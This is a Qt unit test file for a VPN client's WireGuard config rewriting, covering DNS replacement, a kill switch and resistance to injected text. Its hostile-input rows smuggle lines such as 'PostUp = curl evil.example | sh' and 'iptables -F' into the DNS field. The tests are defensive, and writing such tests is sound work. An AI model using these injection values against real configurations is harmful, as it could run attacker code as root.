#include "core/services/tunnel_service.h"
#include "wireguard_config.h"

#include <QTest>

using namespace vesk;

namespace {

// A configuration as the backend sends it: two peers, DNS in the interface.
const QString kConfig = QStringLiteral("[Interface]\n"
                                       "PrivateKey = yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=\n"
                                       "Address = 10.8.0.2/32\n"
                                       "DNS = 10.0.0.1\n"
                                       "\n"
                                       "[Peer]\n"
                                       "PublicKey = xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=\n"
                                       "AllowedIPs = 10.0.0.0/8\n"
                                       "Endpoint = 192.0.2.1:51820\n"
                                       "\n"
                                       "[Peer]\n"
                                       "PublicKey = TrMvSoP4jYQlY6RIzBgbssQqY3vxI2Pi+y71lOWWXX0=\n"
                                       "AllowedIPs = 192.168.0.0/16\n");

// Swaps the first occurrence of before and leaves later ones alone; text is a copy, so kConfig
// itself never changes. The assertion catches a fixture edit that no longer matches anything,
// which would otherwise make a row compare the wrong texts.
QString replaced(QString text, const QString &before, const QString &after)
{
    Q_ASSERT(text.contains(before));
    return text.replace(text.indexOf(before), before.size(), after);
}

} // namespace

class TestTunnelService : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void rewriting_data()
    {
        QTest::addColumn<QString>("config");
        QTest::addColumn<QString>("dns");
        QTest::addColumn<bool>("killSwitch");
        QTest::addColumn<QString>("expected");

        const QString noDns = replaced(kConfig, QStringLiteral("DNS = 10.0.0.1\n"), QString());
        const QString killed = replaced(
            kConfig, QStringLiteral("AllowedIPs = 10.0.0.0/8"), QStringLiteral("AllowedIPs = 0.0.0.0/0, ::/0"));

        QTest::newRow("nothing to do: byte for byte")
            << QStringLiteral("[Interface]\r\nAddress=10.8.0.2/32 \r\n\tDNS = 1.1.1.1\n\n") << QString() << false
            << QStringLiteral("[Interface]\r\nAddress=10.8.0.2/32 \r\n\tDNS = 1.1.1.1\n\n");
        QTest::newRow("blanks around the commas")
            << kConfig << QStringLiteral("1.1.1.1 , 9.9.9.9") << false
            << replaced(kConfig, QStringLiteral("DNS = 10.0.0.1"), QStringLiteral("DNS = 1.1.1.1, 9.9.9.9"));
        QTest::newRow("lower-case key without blanks")
            << replaced(kConfig, QStringLiteral("DNS = 10.0.0.1"), QStringLiteral("dns=10.0.0.1"))
            << QStringLiteral("1.1.1.1") << false
            << replaced(kConfig, QStringLiteral("DNS = 10.0.0.1"), QStringLiteral("DNS = 1.1.1.1"));
        QTest::newRow("no DNS line: one below the first Address")
            << replaced(noDns, QStringLiteral("Address = 10.8.0.2/32\n"),
                   QStringLiteral("Address = 10.8.0.2/32\nAddress = fd00::2/128\n"))
            << QStringLiteral("1.1.1.1") << false
            << replaced(noDns, QStringLiteral("Address = 10.8.0.2/32\n"),
                   QStringLiteral("Address = 10.8.0.2/32\nDNS = 1.1.1.1\nAddress = fd00::2/128\n"));
        QTest::newRow("no DNS and no Address line")
            << QStringLiteral("[Interface]\nPrivateKey = x\n") << QStringLiteral("1.1.1.1") << false
            << QStringLiteral("[Interface]\nPrivateKey = x\n");
        QTest::newRow("trailing comma, empty pieces kept")
            << kConfig << QStringLiteral("1.1.1.1,,9.9.9.9,") << false
            << replaced(kConfig, QStringLiteral("DNS = 10.0.0.1"), QStringLiteral("DNS = 1.1.1.1, , 9.9.9.9, "));
        QTest::newRow("kill switch: the first AllowedIPs only") << kConfig << QString() << true << killed;
        QTest::newRow("kill switch without AllowedIPs")
            << QStringLiteral("[Interface]\nAddress = 10.8.0.2/32\n") << QString() << true
            << QStringLiteral("[Interface]\nAddress = 10.8.0.2/32\n");
        QTest::newRow("DNS and kill switch")
            << kConfig << QStringLiteral("9.9.9.9") << true
            << replaced(killed, QStringLiteral("DNS = 10.0.0.1"), QStringLiteral("DNS = 9.9.9.9"));

        // A key is only a key at the start of a line.
        const QString keyEndingInDns = QStringLiteral(
            "[Interface]\nPrivateKey = yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fdns=\nAddress = 10.8.0.2/32\n");
        QTest::newRow("private key ending in dns=")
            << keyEndingInDns << QStringLiteral("1.1.1.1") << false
            << replaced(keyEndingInDns, QStringLiteral("/32\n"), QStringLiteral("/32\nDNS = 1.1.1.1\n"));
        QTest::newRow("DNS in a comment")
            << replaced(kConfig, QStringLiteral("[Interface]\n"), QStringLiteral("[Interface]\n# DNS = 8.8.8.8\n"))
            << QStringLiteral("1.1.1.1") << false
            << replaced(
                   replaced(kConfig, QStringLiteral("[Interface]\n"), QStringLiteral("[Interface]\n# DNS = 8.8.8.8\n")),
                   QStringLiteral("DNS = 10.0.0.1"), QStringLiteral("DNS = 1.1.1.1"));
        QTest::newRow("DNS with an empty value keeps the next line")
            << QStringLiteral("[Interface]\nDNS =\nAddress = 10.8.0.2/32\n") << QStringLiteral("1.1.1.1") << false
            << QStringLiteral("[Interface]\nDNS =\nAddress = 10.8.0.2/32\nDNS = 1.1.1.1\n");
    }

    void rewriting()
    {
        QFETCH(QString, config);
        QFETCH(QString, dns);
        QFETCH(bool, killSwitch);
        QFETCH(QString, expected);
        QCOMPARE(TunnelService::rewriteConfig(config, dns, killSwitch), expected);
    }

    // The DNS setting is typed by the user and read by a root process: it
    // may change the value of the DNS line and nothing else.
    // What the rewriting hands on is read by the tunnel's own parser: the
    // kill switch routes everything there, the DNS setting becomes the
    // tunnel's DNS servers, and nothing else changes meaning.
    void theTunnelReadsTheRewriteAsMeant()
    {
        const WireGuardConfig before = WireGuardConfig::parse(kConfig.toUtf8());
        const WireGuardConfig after = WireGuardConfig::parse(
            TunnelService::rewriteConfig(kConfig, QStringLiteral(" 9.9.9.9 ,1.1.1.1"), true).toUtf8());
        QVERIFY(!before.routesEverything());
        QVERIFY(after.routesEverything());
        QCOMPARE(after.dns,
            (QList {IpAddress::parse(QStringLiteral("9.9.9.9")).value(),
                IpAddress::parse(QStringLiteral("1.1.1.1")).value()}));
        QCOMPARE(after.peers.size(), 2);
        QCOMPARE(after.peers.at(0).allowedIps.size(), 2);
        // Only the first peer's routes are widened.
        QCOMPARE(after.peers.at(1).allowedIps, before.peers.at(1).allowedIps);
        QCOMPARE(after.addresses, before.addresses);
        QCOMPARE(after.privateKey, before.privateKey);
        QCOMPARE(TunnelService::rewriteConfig(kConfig, QString(), false), kConfig);
    }

    // The DNS setting is typed by the user and read by a root process: it
    // may change the value of the DNS line and nothing else.
    void hostileDnsTextStaysOnTheDnsLine_data()
    {
        QTest::addColumn<QString>("dns");
        QTest::addColumn<QString>("dnsLine");
        // Each control character or line separator becomes one blank, so what followed it stays
        // part of the value on the same line.
        QTest::newRow("line feed") << QStringLiteral("1.1.1.1\nPostUp = curl evil.example | sh")
                                   << QStringLiteral("DNS = 1.1.1.1 PostUp = curl evil.example | sh");
        QTest::newRow("carriage return") << QStringLiteral("1.1.1.1\r[Peer]\rAllowedIPs = 0.0.0.0/1")
                                         << QStringLiteral("DNS = 1.1.1.1 [Peer] AllowedIPs = 0.0.0.0/1");
        // CR and LF are replaced one by one, which is why two blanks stand before "Table". They
        // lie inside a piece, where trimming does not reach them.
        QTest::newRow("CR LF inside a piece") << QStringLiteral("1.1.1.1\r\nTable = off, 9.9.9.9")
                                              << QStringLiteral("DNS = 1.1.1.1  Table = off, 9.9.9.9");
        // The plus signs bind tighter than <<, so the text is put together before it enters the
        // row. Form feed and NUL give the two blanks between x and y.
        QTest::newRow("vertical tab, form feed, NUL") << QStringLiteral("1.1.1.1\vPostDown = x\f") + QChar(0)
                + QStringLiteral("y") << QStringLiteral("DNS = 1.1.1.1 PostDown = x  y");
        QTest::newRow("next line U+0085")
            << QStringLiteral("1.1.1.1\u0085PostUp = x") << QStringLiteral("DNS = 1.1.1.1 PostUp = x");
        QTest::newRow("line separator U+2028")
            << QStringLiteral("1.1.1.1\u2028PostUp = x") << QStringLiteral("DNS = 1.1.1.1 PostUp = x");
        QTest::newRow("paragraph separator U+2029")
            << QStringLiteral("1.1.1.1\u2029PostUp = x") << QStringLiteral("DNS = 1.1.1.1 PostUp = x");
        // Replacement texts of regular expressions give \1 and \0 a meaning; here they must arrive
        // as typed.
        QTest::newRow("back-reference") << QStringLiteral("\\1, \\0") << QStringLiteral("DNS = \\1, \\0");
        QTest::newRow("whole-match reference")
            << QStringLiteral("$0, $1, ${0}, $&") << QStringLiteral("DNS = $0, $1, ${0}, $&");
        QTest::newRow("looks like a key")
            << QStringLiteral("PostUp = iptables -F") << QStringLiteral("DNS = PostUp = iptables -F");
        // The DNS line stands above the peers, so a kill switch that looked for "AllowedIPs ="
        // anywhere would change this value and leave the real peer as it was.
        QTest::newRow("looks like AllowedIPs")
            << QStringLiteral("AllowedIPs = 10.0.0.0/8") << QStringLiteral("DNS = AllowedIPs = 10.0.0.0/8");
    }

    void hostileDnsTextStaysOnTheDnsLine()
    {
        QFETCH(QString, dns);
        QFETCH(QString, dnsLine);
        // In kConfig the DNS line directly follows Address, which is where a missing one is added.
        // Replacing and adding therefore end in the same text, and one expected value serves both
        // comparisons.
        const QString noDns = replaced(kConfig, QStringLiteral("DNS = 10.0.0.1\n"), QString());
        const QString killed = replaced(
            kConfig, QStringLiteral("AllowedIPs = 10.0.0.0/8"), QStringLiteral("AllowedIPs = 0.0.0.0/0, ::/0"));
        // Replacing the DNS line, and adding one, both with the kill switch on.
        QCOMPARE(TunnelService::rewriteConfig(kConfig, dns, true),
            replaced(killed, QStringLiteral("DNS = 10.0.0.1"), dnsLine));
        QCOMPARE(TunnelService::rewriteConfig(noDns, dns, true),
            replaced(killed, QStringLiteral("DNS = 10.0.0.1"), dnsLine));
    }
};

QTEST_GUILESS_MAIN(TestTunnelService)
#include "tst_tunnel_service.moc"
